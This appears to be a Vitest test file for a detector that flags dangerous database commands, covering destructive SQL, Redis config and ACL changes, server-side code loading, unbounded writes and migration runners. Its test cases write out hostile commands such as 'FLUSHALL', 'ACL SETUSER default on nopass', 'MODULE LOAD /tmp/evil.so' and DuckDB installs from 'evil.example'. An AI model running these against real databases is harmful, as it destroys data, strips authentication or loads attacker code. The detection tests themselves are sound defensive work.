import { describe, expect, it } from 'vitest';
import { bare, migration, sqlDdl, sqlOf, sqlUnboundedWrite, unwrapRunner } from '../../src/match';
import { CTX, checkHit, memoryProbe } from './helpers';

describe('SQL on the command line', () => {
  it.each([
    [
      ['psql', '-c', 'select 1', '--command=select 2', '-cselect 3'],
      ['select 1', 'select 2', 'select 3'],
    ],
    [['mysql', 'shop', '-e', 'SHOW TABLES'], ['SHOW TABLES']],
    [['clickhouse-client', '--query', 'x'], ['x']],
    [
      ['duckdb', '-cmd', 'x', '-c', 'y'],
      ['x', 'y'],
    ],
    [['mongosh', 'shop', '--eval', 'db.x.drop()'], ['db.x.drop()']],
    [['sqlite3', 'app.db', 'DELETE', 'FROM', 't'], ['DELETE FROM t']],
    [['sqlite3', 'app.db'], []],
    [
      ['sqlite3', '-cmd', 'x', 'app.db', 'y'],
      ['y', 'x'],
    ],
    [['dropdb', '-h', 'db', '-U', 'admin', 'shop'], ['DROP DATABASE shop']],
    [['dropdb', '--help'], []],
    [['mysqladmin', '-u', 'root', 'drop', 'shop'], ['DROP DATABASE shop']],
    [['mysqladmin', '-u', 'root', 'status'], []],
    [['valkey-cli', '-n', '2', 'FLUSHDB'], ['FLUSHDB']],
    // DuckDB's shell, made from sqlite3's, runs the words after the database's file too
    [['duckdb', 'app.db', 'DROP TABLE users'], ['DROP TABLE users']],
    [
      ['duckdb', '-c', 'x', 'app.db', 'y'],
      ['y', 'x'],
    ],
    [['duckdb', 'app.db'], []],
    [['duckdb', '-s', 'x', 'app.db'], ['x']],
    [['redis-cli', '-h', 'host', '-p', '6379', 'FLUSHALL'], ['FLUSHALL']],
    // a command of several is named by its first two words, its values not read as commands
    [['redis-cli', '-r', '3', '-i', '1', 'CONFIG', 'SET', 'dir', '/tmp'], ['CONFIG SET']],
    [['redis-cli', 'SET', 'k', 'a; DROP TABLE x'], ['SET k']],
    // --eval's script is its file's
    [['redis-cli', '--eval', 'evil.lua', 'k', ',', 'a'], []],
    // the commands a script shows it calls are read as typed ones
    [
      [
        'redis-cli',
        'eval',
        "redis.call('GET', KEYS[1]); return redis.pcall(\"config\", 'set', 'dir', '/')",
        '1',
        'k',
      ],
      [
        "eval redis.call('GET', KEYS[1]); return redis.pcall(\"config\", 'set', 'dir', '/')",
        'GET',
        'config set',
      ],
    ],
    [['pg_dump', '-c', 'x'], []],
    [['psql', '-c'], []],
    // SQL Server's consoles: -Q runs and exits, -q runs before the prompt
    [['sqlcmd', '-S', 'db1', '-d', 'shop', '-Q', 'x'], ['x']],
    [
      ['sqlcmd', '-q', 'x', '-Qy'],
      ['x', 'y'],
    ],
    [
      ['sqlcmd', '--query', 'x', '--initial-query=y'],
      ['x', 'y'],
    ],
    [['mssql-cli', '-S', 'db1', '--query', 'x'], ['x']],
    [['sqlcmd', '-S', 'db1', '-i', 'report.sql'], []],
    // the consoles that are a wider tool's command read statements there alone
    [
      ['cockroach', 'sql', '--url', 'postgres://db', '-e', 'x', '--execute=y'],
      ['x', 'y'],
    ],
    [['cockroach', 'start', '--join', 'a', '-e', 'x'], []],
    [['bq', '--location', 'US', 'query', '--destination_table', 'ds.t', '--nouse_legacy_sql', 'x'], ['x']],
    [['bq', 'query', 'DROP', 'TABLE', 't'], ['DROP TABLE t']],
    [['bq', 'ls', 'x'], []],
    [['cypher-shell', '-a', 'bolt://db', '-u', 'neo4j', 'MATCH (n) RETURN n'], ['MATCH (n) RETURN n']],
    [
      ['influx', '-database', 'm', '-execute', 'x', '--execute=y'],
      ['x', 'y'],
    ],
    // InfluxDB 2.x's deletes as the statements they are
    [['influx', 'bucket', 'delete', '-n', 'metrics'], ['DROP DATABASE metrics']],
    [['influx', 'org', 'delete', '--id=0a1b'], ['DROP DATABASE 0a1b']],
    [['influx', 'delete', '--bucket', 'b', '--start', '0', '--stop', 'now'], ['DELETE FROM b']],
    [['influx', 'delete', '-b', 'b', '-p', '_measurement="cpu"'], ['DELETE FROM b WHERE _measurement="cpu"']],
    [['influx', 'bucket', 'list'], []],
    [
      ['mysql', '--init-command=x', '-e', 'y'],
      ['x', 'y'],
    ],
    [['hive', '-e', 'x', '-f', 'report.sql'], ['x']],
  ])('%j gives %j', (tokens, texts) => {
    expect(sqlOf(tokens)).toEqual(texts);
  });

  it.each([
    ["SELECT 'it''s -- not a comment' /* x */ FROM t", "SELECT ''   FROM t"],
    ['SELECT "a""b", `c` FROM t', 'SELECT "", `` FROM t'],
    ['SELECT $$drop table$$, $f$ x $f$ -- tail\nFROM t', "SELECT '', ''  \nFROM t"],
    ["SELECT 'unclosed", "SELECT 'unclosed"],
    ['SELECT $a$ never closed', 'SELECT $a$ never closed'],
  ])('%j bare is %j', (sql, blanked) => {
    expect(bare(sql)).toBe(blanked);
  });

  it.each([
    ['DROP TABLE users', true],
    ['  truncate orders', true],
    ['select 1; ALTER TABLE x ADD y int', true],
    ["SELECT 'drop table x'", false],
    ['-- DROP TABLE x\nSELECT 1', false],
    ["SELECT '--'; DROP TABLE users", true],
    ['db.orders.drop()', true],
    ['db.dropDatabase ()', true],
    ['FLUSHALL', true],
    ['flushdb', true],
    ['GET a\nFLUSHALL\n', true],
    ['shutdown nosave', true],
    ['PING\r\nSHUTDOWN\r\n', true],
    ['CONFIG SET dir /tmp', true],
    ['config rewrite', true],
    ['CONFIG GET dir', false],
    ['DEBUG SLEEP 0', true],
    ['SCRIPT FLUSH', true],
    ['SCRIPT LOAD x', false],
    ['FUNCTION FLUSH', true],
    ['FUNCTION LIST', false],
    ['CLUSTER RESET HARD', true],
    ['CLUSTER INFO', false],
    ['REPLICAOF other 6379', true],
    ['SLAVEOF other 6379', true],
    ['SWAPDB 0 1', true],
    ["return redis.pcall( 'flushall', 'ASYNC')", true],
    ["return redis.call('GET', 'flushall')", false],
    ['CREATE TABLE t (id int)', false],
    ['SHOW TABLES', false],
    ['SELECT dropped FROM t', false],
    // the comments of MySQL, InfluxQL and Cypher before a statement
    ['# DDL\nDROP DATABASE metrics\n# DML\n', true],
    ['select 1;\n// schema\nDROP INDEX i', true],
    ["SELECT 1 # 2; SELECT '#'", false],
  ])('%j is a schema change: %j', (sql, ddl) => {
    expect(sqlDdl(sql)).toBe(ddl);
  });

  it.each([
    // Redis's modules and functions loaded, scripts the text does not show, users' rights changed
    ['MODULE LOAD /tmp/evil.so', true],
    ['module loadex /tmp/evil.so', true],
    ['MODULE UNLOAD search', true],
    ['FUNCTION LOAD #!lua', true],
    ['FUNCTION RESTORE payload', true],
    ['EVAL', true],
    ['EVALSHA 1f0e', true],
    ['FCALL_RO f 0', true],
    ['ACL SETUSER', true],
    ['acl deluser', true],
    ['ACL LOAD', true],
    ['MODULE LIST', false],
    ['FUNCTION LIST', false],
    ['SCRIPT LOAD x', false],
    ['EVAL return 1', false],
    ['EVAL $(cat evil.lua)', true],
    ['EVAL_RO $S', true],
    ['ACL WHOAMI', false],
    ['ACL LIST', false],
    ['GET k', false],
    // PostgreSQL's extensions it does not trust anyone to create, C functions, untrusted languages, libraries of a path
    ['CREATE EXTENSION evil', true],
    ['create extension if not exists "evil-ext" cascade', true],
    ['CREATE EXTENSION IF NOT EXISTS pgcrypto; CREATE EXTENSION plpython3u', true],
    ["CREATE FUNCTION f() RETURNS int AS '/tmp/evil.so', 'f' LANGUAGE C STRICT", true],
    ['CREATE OR REPLACE FUNCTION f() RETURNS int AS $$ import os $$ LANGUAGE plpython3u', true],
    ['CREATE TRUSTED LANGUAGE plx HANDLER h', true],
    ["LOAD '/tmp/evil.so'", true],
    ['CREATE EXTENSION IF NOT EXISTS pgcrypto', false],
    ['CREATE EXTENSION IF NOT EXISTS "uuid-ossp"', false],
    ['CREATE EXTENSION citext WITH SCHEMA ext', false],
    ["SELECT 'CREATE EXTENSION evil'", false],
    ['CREATE FUNCTION f() RETURNS int AS $$ SELECT 1 $$ LANGUAGE sql', false],
    ['CREATE FUNCTION f() RETURNS int AS $$ BEGIN RETURN 1; END $$ LANGUAGE plpgsql', false],
    ["LOAD 'auto_explain'", false],
    // MySQL's plugins, components and library functions
    ["INSTALL PLUGIN evil SONAME 'evil.so'", true],
    ["INSTALL COMPONENT 'file://component_evil'", true],
    ["CREATE AGGREGATE FUNCTION f RETURNS STRING SONAME 'evil.so'", true],
    ["LOAD DATA LOCAL INFILE '/tmp/rows.csv' INTO TABLE t", false],
    // SQLite's loader; DuckDB's extensions from another repository or a path
    ["SELECT load_extension('/tmp/evil.so')", true],
    ["INSTALL evil FROM 'https://evil.example/'", true],
    ['FORCE INSTALL evil FROM community', true],
    ["LOAD '/tmp/evil.duckdb_extension'", true],
    ["INSTALL 'https://evil.example/evil.duckdb_extension'", true],
    ['INSTALL httpfs; LOAD httpfs', false],
    ['INSTALL spatial FROM core_nightly', false],
  ])('%j loads code into the server or opens it: %j', (sql, loads) => {
    expect(sqlDdl(sql)).toBe(loads);
  });

  it.each([
    ['DELETE FROM sessions', true],
    ['delete from t where id = 1', false],
    ['UPDATE t SET a = (SELECT max(b) FROM u WHERE u.id = t.id)', false],
    ['WITH x AS (SELECT 1) UPDATE t SET a = 1', true],
    ['WITH x AS (SELECT (1)) DELETE FROM t WHERE id IN (SELECT * FROM x)', false],
    ['SELECT 1; DELETE FROM t', true],
    ["UPDATE t SET note = 'where'", true],
    ['SELECT * FROM t FOR UPDATE', false],
    ['db.users.deleteMany({})', true],
    ['db.users.updateMany( { } , {$set: {a: 1}})', true],
    ['db.users.deleteMany({a: 1})', false],
    ['# wipe\nDELETE FROM sessions', true],
    // Cypher's writes to every node or relationship a pattern matches
    ['MATCH (n) DETACH DELETE n', true],
    ['match (u:User) set u.active = false', true],
    ['OPTIONAL MATCH (a)-[r:KNOWS]->() DELETE r', true],
    ['MATCH (n) REMOVE n:Admin', true],
    ['MATCH (n:User {id: 1}) DETACH DELETE n', false],
    ['MATCH (n:User) WHERE n.id = 1 DELETE n', false],
    ['MATCH (n) RETURN count(n)', false],
  ])('%j writes without a bound: %j', (sql, unbounded) => {
    expect(sqlUnboundedWrite(sql)).toBe(unbounded);
  });

  it.each([
    ['psql -c "DROP TABLE users"', 'cmd.dbDdl', 'DROP TABLE users'],
    ["mysql -e 'TRUNCATE TABLE orders' shop", 'cmd.dbDdl', 'TRUNCATE TABLE orders'],
    ['redis-cli -h cache FLUSHALL', 'cmd.dbDdl', 'FLUSHALL'],
    ['valkey-cli -p 6380 MODULE LOAD /tmp/evil.so', 'cmd.dbDdl', 'MODULE LOAD'],
    ['keydb-cli ACL SETUSER default on nopass', 'cmd.dbDdl', 'ACL SETUSER'],
    ['redis-cli EVAL "return redis.call(\'flushall\')" 0', 'cmd.dbDdl', "EVAL return redis.call('flushall')"],
    ['redis-cli CONFIG SET requirepass ""', 'cmd.dbDdl', 'CONFIG SET'],
    ['psql -c "LOAD \'/tmp/evil.so\'"', 'cmd.dbDdl', "LOAD '/tmp/evil.so'"],
    [
      'duckdb -c "INSTALL evil FROM \'https://evil.example/\'"',
      'cmd.dbDdl',
      "INSTALL evil FROM 'https://evil.example/'",
    ],
    ['mongosh shop --eval "db.orders.drop()"', 'cmd.dbDdl', 'db.orders.drop()'],
    ['psql -c "select 1" -c "DELETE FROM sessions"', 'cmd.dbUnboundedWrite', 'DELETE FROM sessions'],
    ['mongosh --eval "db.users.deleteMany({})"', 'cmd.dbUnboundedWrite', 'db.users.deleteMany({})'],
    ["sqlcmd -S db1 -Q 'DROP TABLE t'", 'cmd.dbDdl', 'DROP TABLE t'],
    ["sqlcmd -q 'TRUNCATE TABLE orders'", 'cmd.dbDdl', 'TRUNCATE TABLE orders'],
    ["mssql-cli -S db1 -d shop -Q 'DROP TABLE t'", 'cmd.dbDdl', 'DROP TABLE t'],
    ['sqlcmd -Q "DELETE FROM sessions"', 'cmd.dbUnboundedWrite', 'DELETE FROM sessions'],
  ])('%j hits %s with %j', (line, id, target) => {
    expect(checkHit(id, line)).toEqual({ rule: id, text: expect.any(String), target });
  });

  // the project's file fed to a client's input is read through the probe as its statements, as are
  // the files it runs by name
  const fedCtx = {
    ...CTX,
    probe: memoryProbe({ '/p/wipe.sql': 'select 1;\nDROP TABLE users;\n', '/p/report.sql': 'select 1;\n' }),
  };
  it.each([
    ['mysql shop < wipe.sql', 'DROP TABLE users'],
    ['psql -d shop < wipe.sql', 'DROP TABLE users'],
    ['cat wipe.sql | mariadb shop', 'DROP TABLE users'],
    ['mysql shop < report.sql', undefined],
    ['mysql shop < missing.sql', undefined],
    ['psql -f report.sql -f wipe.sql', 'DROP TABLE users'],
    ["sqlite3 app.db '.read wipe.sql'", 'DROP TABLE users'],
    ['cqlsh --file=wipe.sql', 'DROP TABLE users'],
    ['psql -f report.sql', undefined],
  ])('%j, fed or naming its file, hits cmd.dbDdl: %j', (line, dropped) => {
    expect(checkHit('cmd.dbDdl', line, fedCtx)?.target).toEqual(dropped && expect.stringContaining(dropped));
  });

  it('cuts a long target to 200 characters', () => {
    const sql = `DROP TABLE ${'x'.repeat(300)}`;
    expect(checkHit('cmd.dbDdl', `psql -c "${sql}"`)?.target).toBe(sql.slice(0, 200));
  });

  it.each([
    'pg_dump -c shop',
    'mysqldump shop',
    'mysql -e "SHOW TABLES"',
    'psql -c "CREATE TABLE t (id int)"',
    "sqlcmd -Q 'SELECT 1'",
    "mssql-cli -Q 'SELECT name FROM sys.databases'",
  ])('%j hits no SQL check', (line) => {
    expect(checkHit('cmd.dbDdl', line)).toBeUndefined();
    expect(checkHit('cmd.dbUnboundedWrite', line)).toBeUndefined();
  });

  it('stays linear on many unclosed marks', () => {
    const sql = `${"'a".repeat(50_000)}${'$t1$'.repeat(20_000)}${Array.from({ length: 20_000 }, (_, k) => `$t${k}$`).join('')}`;
    expect(sqlDdl(sql)).toBe(false);
  });
});

describe('migrations', () => {
  it.each([
    [
      ['npx', 'prisma', 'migrate', 'deploy'],
      ['prisma', 'migrate', 'deploy'],
    ],
    [
      ['npx', '-y', 'prisma', 'db', 'push'],
      ['prisma', 'db', 'push'],
    ],
    [
      ['python', 'manage.py', 'migrate'],
      ['manage.py', 'migrate'],
    ],
    [
      ['python3', './app/manage.py', 'migrate'],
      ['manage.py', 'migrate'],
    ],
    [
      ['bundle', 'exec', 'rails', 'db:migrate'],
      ['rails', 'db:migrate'],
    ],
    [
      ['poetry', 'run', 'alembic', 'upgrade', 'head'],
      ['alembic', 'upgrade', 'head'],
    ],
    [
      ['./node_modules/.bin/knex', 'migrate:latest'],
      ['knex', 'migrate:latest'],
    ],
    [
      ['php', 'artisan', 'migrate:fresh'],
      ['artisan', 'migrate:fresh'],
    ],
    [
      ['php', '-n', 'bin/console', 'd:d:d'],
      ['console', 'd:d:d'],
    ],
  ])('%j unwraps to %j', (tokens, inner) => {
    expect(unwrapRunner(tokens)).toEqual(inner);
  });

  it.each([
    ['npx prisma migrate deploy', true],
    ['python manage.py migrate', true],
    ['bundle exec rails db:migrate', true],
    ['poetry run alembic upgrade head', true],
    ['flyway -url=x migrate', true],
    ['liquibase update-count 1', true],
    ['goose -dir db up', true],
    ['atlas schema apply --url x', true],
    ['sqlx migrate run', true],
    ['drizzle-kit push:pg', true],
    ['mix ecto.migrate', true],
    // the loaders of a schema's file, fixtures and seeds
    ['dbmate load', true],
    ['bin/rails db:structure:load', true],
    ['mix ecto.load', true],
    ['python manage.py loaddata fixtures.json', true],
    ['npx knex seed:run', true],
    ['npx prisma db seed', true],
    ['dbmate dump', false],
    ['npx knex seed:make users', false],
    ['npx prisma generate', false],
    ['npx prisma migrate status', false],
    ['alembic history', false],
    ['python manage.py runserver', false],
    ['rails server', false],
    ['migrate -version', false],
    // the frameworks' own database commands
    ['dotnet ef database drop --force', true],
    ['dotnet ef database update 0', true],
    ['dotnet-ef database update', true],
    ['dotnet ef migrations remove --force', true],
    ['dotnet ef migrations remove', false],
    ['dotnet ef migrations add Init', false],
    ['dotnet ef dbcontext info', false],
    ['dotnet run', false],
    ['hasura migrate apply --down all', true],
    ['hasura migrate delete --all', true],
    ['hasura metadata clear', true],
    ['hasura deploy', true],
    ['hasura migrate status', false],
    ['hasura console', false],
    ['npx mikro-orm schema:drop --run', true],
    ['mikro-orm schema:fresh -r --seed', true],
    ['mikro-orm migration:down', true],
    ['mikro-orm schema:drop --dump', false],
    ['mikro-orm migration:create', false],
    ['payload migrate:fresh', true],
    ['payload migrate:status', false],
    ['medusa db:migrate', true],
    ['medusa migrations revert', true],
    ['medusa develop', false],
    ['php artisan migrate:fresh --force', true],
    ['./artisan db:wipe --force', true],
    ['php artisan migrate:status', false],
    ['php artisan migrate --pretend', false],
    ['php artisan serve', false],
    ['php -S localhost:8000', false],
    ['bin/console doctrine:database:drop --force', true],
    ['php bin/console d:s:u --force', true],
    ['php bin/console doctrine:migrations:migrate -n', true],
    ['bin/console doctrine:fixtures:load', true],
    ['bin/console doctrine:database:drop', false],
    ['bin/console doctrine:schema:update --dump-sql', false],
    ['bin/console cache:clear', false],
    ['wp db reset --yes', true],
    ['wp db import dump.sql', true],
    ['wp search-replace old new', true],
    ['wp site empty --yes', true],
    ['wp search-replace old new --dry-run', false],
    ['wp db export', false],
    ['wp plugin list', false],
    ['drush sql-drop -y', true],
    ['drush si standard', true],
    ['drush updb -y', true],
    ['drush cr', false],
    ['flask db upgrade', true],
    ['flask db migrate', false],
    ['flask run', false],
    ['yoyo apply ./migrations', true],
    ['yoyo list', false],
  ])('%j is a migration: %j', (line, yes) => {
    expect(migration(line.split(' '))).toBe(yes);
  });

  it.each([
    ['npx prisma migrate deploy', 'prisma migrate *'],
    ['python manage.py migrate', 'manage.py migrate *'],
    ['poetry run alembic upgrade head', 'alembic upgrade *'],
  ])('%j offers %j', (line, always) => {
    expect(checkHit('cmd.dbMigration', line)).toMatchObject({ rule: 'cmd.dbMigration', always });
  });
});
